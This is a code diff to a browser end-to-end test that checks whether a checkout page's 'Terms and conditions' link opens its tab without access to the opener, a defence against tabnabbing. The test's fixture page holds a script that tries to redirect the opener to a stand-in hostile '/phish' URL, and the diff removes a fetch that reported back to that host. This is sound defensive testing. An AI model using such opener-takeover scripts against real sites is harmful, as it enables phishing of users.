@@ -145,7 +145,6 @@ road(
     const takeover = `<!doctype html><title>Terms</title><script>
   var had = !!window.opener;
   try { if (window.opener) window.opener.location = '${HOSTILE_ORIGIN}/phish'; } catch (e) {}
-  fetch('${HOSTILE_ORIGIN}/opened?opener=' + had);
 </script><h1>Terms</h1>`;
     await withHostile({ '/terms': { body: takeover } }, async (hostile) => {
       await page
@@ -157,12 +156,13 @@ road(
       const checkout = await openCheckout(page);
       const terms = checkout.getByRole('link', { name: 'Terms and conditions' });
       await scrollIntoViewByTouch(page, terms);
-      const opened = page.context().waitForEvent('page');
+      const opened = page.context().waitForEvent('page', { timeout: 15000 });
       await tap(page, terms);
-      await opened;
-      const report = await received(hostile, '/opened');
-      if (!report.path.endsWith('opener=false'))
-        throw new Error(`the page had an opener: ${report.path}`);
+      const popup = await opened;
+      await popup.waitForLoadState();
+      await received(hostile, '/terms');
+      const hadOpener = await popup.evaluate(() => (window as unknown as { had: boolean }).had);
+      if (hadOpener !== false) throw new Error(`the opened page had an opener: ${hadOpener}`);
       if (new URL(page.url()).origin !== `http://127.0.0.1:${PREVIEW_PORTS.nightfall}`) {
         throw new Error(`the app's tab was taken over: ${page.url()}`);
       }
